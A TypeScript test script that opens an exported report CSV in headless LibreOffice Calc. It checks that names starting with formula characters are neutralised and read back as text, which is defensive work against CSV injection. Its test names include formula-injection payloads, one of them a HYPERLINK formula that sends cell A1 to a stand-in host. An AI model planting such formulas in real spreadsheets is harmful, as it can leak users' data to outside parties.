// The exported "report.csv" opened by a spreadsheet: LibreOffice Calc (Debian's
// libreoffice-calc-nogui) reads the file as a user's double click would, with its default CSV
// import, and saves it as flat XML, where each cell shows whether it became a formula, a number or
// text. Beside it the same rows written without the apostrophe, as the writer alone makes them.
// Skipped when `soffice` is not installed.
import { spawnSync } from 'node:child_process';
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { loadavg, tmpdir } from 'node:os';
import { join } from 'node:path';
import { performance } from 'node:perf_hooks';

import type { ReportPayload, VisumReportRow } from '@fieldreport/contract';
import { require as loadCommonJs } from 'tsx/cjs/api';
import { goal } from '../../scripts/bench-goals.mjs';

// The app's module names papaparse's `unparse` as the app's bundler sees it; Node's own loader sees
// papaparse as a CommonJS module without named exports, so both are loaded as CommonJS here.
const { unparse } = loadCommonJs('papaparse', import.meta.url) as typeof import('papaparse');
const { reportCsvText } = loadCommonJs(
  '../../app/src/pages/report-table/report-csv.ts',
  import.meta.url,
) as typeof import('../../app/src/pages/report-table/report-csv');

const NAMES = [
  '=2+3',
  '=HYPERLINK("http://example.test/?"&A1,"Klik")',
  '+2+3',
  '-2+3',
  '@SUM(1;2)',
  '\t=2+3',
  '\r=2+3',
  'Asep Sunandar',
];

const rows: VisumReportRow[] = NAMES.map((name, i) => ({
  sales: { code: `M0${i}`, name },
  taskRo: 1033 + i,
  taskNonRo: 2,
  visitRo: 3,
  visitNonRo: 4,
  orderRo: 5,
  orderNonRo: 6,
}));

interface Cell {
  formula: string | null;
  type: string;
  text: string;
}

const unescapeXml = (text: string) =>
  text
    .replace(/&quot;/g, '"')
    .replace(/&apos;/g, "'")
    .replace(/&lt;/g, '<')
    .replace(/&gt;/g, '>')
    .replace(/&amp;/g, '&');

/** The cells of each row of the first sheet of a flat ODS file, repeated cells spelled out. */
function sheetRows(fods: string): Cell[][] {
  return [...fods.matchAll(/<table:table-row\b[^>]*>([\s\S]*?)<\/table:table-row>/g)].map(([, row]) =>
    [...(row ?? '').matchAll(/<table:table-cell\b([^>]*?)(?:\/>|>([\s\S]*?)<\/table:table-cell>)/g)].flatMap(
      ([, attributes = '', content = '']) => {
        const attribute = (name: string) => new RegExp(`${name}="([^"]*)"`).exec(attributes)?.[1] ?? null;
        const formula = attribute('table:formula');
        const cell: Cell = {
          formula: formula === null ? null : unescapeXml(formula),
          type: attribute('office:value-type') ?? 'empty',
          text: unescapeXml(
            [...content.matchAll(/<text:p>([\s\S]*?)<\/text:p>/g)]
              .map(([, p]) => (p ?? '').replace(/<text:tab\/>/g, '\t').replace(/<[^>]+>/g, ''))
              .join('\n'),
          ),
        };
        return Array.from({ length: Number(attribute('table:number-columns-repeated') ?? 1) }, () => cell);
      },
    ),
  );
}

const work = mkdtempSync(join(tmpdir(), 'csv-spreadsheet-'));

/** Converts one CSV text with LibreOffice and returns its cells and the time the conversion took. */
function openInCalc(name: string, text: string): { cells: Cell[][]; ms: number } {
  writeFileSync(join(work, `${name}.csv`), text);
  const started = performance.now();
  const run = spawnSync(
    'soffice',
    [
      '--headless',
      '--norestore',
      `-env:UserInstallation=file://${join(work, 'profile')}`,
      '--convert-to',
      'fods',
      '--outdir',
      work,
      join(work, `${name}.csv`),
    ],
    { encoding: 'utf8', timeout: 120_000 },
  );
  const ms = performance.now() - started;
  if (run.status !== 0) throw new Error(`soffice exited with ${run.status ?? run.signal}: ${run.stderr}`);
  return { cells: sheetRows(readFileSync(join(work, `${name}.fods`), 'utf8')), ms };
}

const found = spawnSync('soffice', ['--version'], { encoding: 'utf8' });
if (found.error || found.status !== 0) {
  console.log('soffice not found (apt-get install libreoffice-calc-nogui): skipped');
  process.exit(0);
}

let faults = 0;
try {
  console.log(
    `${found.stdout.trim()}, load ${loadavg()
      .map((l) => l.toFixed(2))
      .join(' ')}`,
  );
  const writerOnly = openInCalc(
    'writer-only',
    unparse(
      rows.map((r) => [
        r.sales.code,
        r.sales.name,
        r.taskRo,
        r.taskNonRo,
        r.visitRo,
        r.visitNonRo,
        r.orderRo,
        r.orderNonRo,
      ]),
    ),
  );
  const exported = openInCalc('report', reportCsvText('visum', rows as ReportPayload));
  console.log(
    `conversions: writer alone ${writerOnly.ms.toFixed(0)} ms, export ${exported.ms.toFixed(0)} ms`,
  );
  console.log('name as typed                              | writer alone                | export');
  NAMES.forEach((name, i) => {
    const show = (cell: Cell | undefined) =>
      !cell
        ? 'no cell'
        : cell.formula
          ? `FORMULA ${cell.formula} -> ${JSON.stringify(cell.text)}`
          : `${cell.type} ${JSON.stringify(cell.text)}`;
    const before = writerOnly.cells[i]?.[1];
    const after = exported.cells[i]?.[1];
    console.log(`${JSON.stringify(name).padEnd(42)} | ${show(before).padEnd(27)} | ${show(after)}`);
    const expected = /^[=+\-@\t\r]/.test(name) ? `'${name}` : name;
    if (after?.formula || after?.type !== 'string' || after.text !== expected.replace(/\r/g, '\n')) {
      console.log(`!!! ${JSON.stringify(name)} does not read back as the text ${JSON.stringify(expected)}`);
      faults++;
    }
    const counts = exported.cells[i]
      ?.slice(2)
      .map((c) => (c.type === 'float' && !c.formula ? Number(c.text) : NaN));
    const sent = [rows[i]?.taskRo, 2, 3, 4, 5, 6];
    if (JSON.stringify(counts) !== JSON.stringify(sent)) {
      console.log(
        `!!! the counts of line ${i + 1} read back as ${JSON.stringify(counts)}, not ${JSON.stringify(sent)}`,
      );
      faults++;
    }
  });
  console.log(`formulas: writer alone ${writerOnly.cells.flat().filter((c) => c.formula).length}`);
  goal('formulas in the exported CSV, read by LibreOffice Calc', {
    figure: exported.cells.flat().filter((c) => c.formula).length,
    atMost: 0,
    digits: 0,
  });
  goal('cells of the exported CSV that do not read back as sent (see !!! above)', {
    figure: faults,
    atMost: 0,
    digits: 0,
  });
} finally {
  rmSync(work, { recursive: true, force: true });
}
// Exits with the goals' verdict (set by goal()) even if a converter left a handle open.
process.exit();
